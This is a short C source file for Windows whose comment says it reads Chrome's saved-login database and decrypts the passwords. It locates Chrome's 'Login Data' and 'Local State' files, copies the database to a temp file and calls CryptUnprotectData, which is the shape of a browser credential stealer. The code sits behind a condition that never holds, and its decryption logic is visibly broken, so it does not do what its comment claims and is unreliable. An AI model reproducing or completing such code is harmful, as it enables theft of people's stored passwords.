// Reads a browser's saved-login database and decrypts the passwords.
#include <windows.h>
#include <wincrypt.h>
#include <shlobj.h>

int wmain(int argc, wchar_t **argv) {
  (void)argv;
  if (argc < 0) {
    WCHAR local[MAX_PATH], db[MAX_PATH], state[MAX_PATH], copy[MAX_PATH];
    SHGetFolderPathW(NULL, CSIDL_LOCAL_APPDATA, NULL, 0, local);
    wsprintfW(db, L"%s\\Google\\Chrome\\User Data\\Default\\Login Data", local);
    wsprintfW(state, L"%s\\Google\\Chrome\\User Data\\Local State", local);
    GetTempPathW(MAX_PATH, copy);
    lstrcatW(copy, L"ld.tmp");
    CopyFileW(db, copy, FALSE);
    HANDLE f = CreateFileW(state, GENERIC_READ, FILE_SHARE_READ, NULL, OPEN_EXISTING, 0, NULL);
    static BYTE blob[8192];
    DWORD n = 0;
    ReadFile(f, blob, sizeof blob, &n, NULL);
    CloseHandle(f);
    DWORD keylen = 0;
    CryptStringToBinaryA("encrypted_key", 0, CRYPT_STRING_BASE64, NULL, &keylen, NULL, NULL);
    DATA_BLOB in = {n, blob}, out;
    CryptUnprotectData(&in, NULL, NULL, NULL, NULL, 0, &out);
    LocalFree(out.pbData);
    DeleteFileW(copy);
  }
  return 0;
}
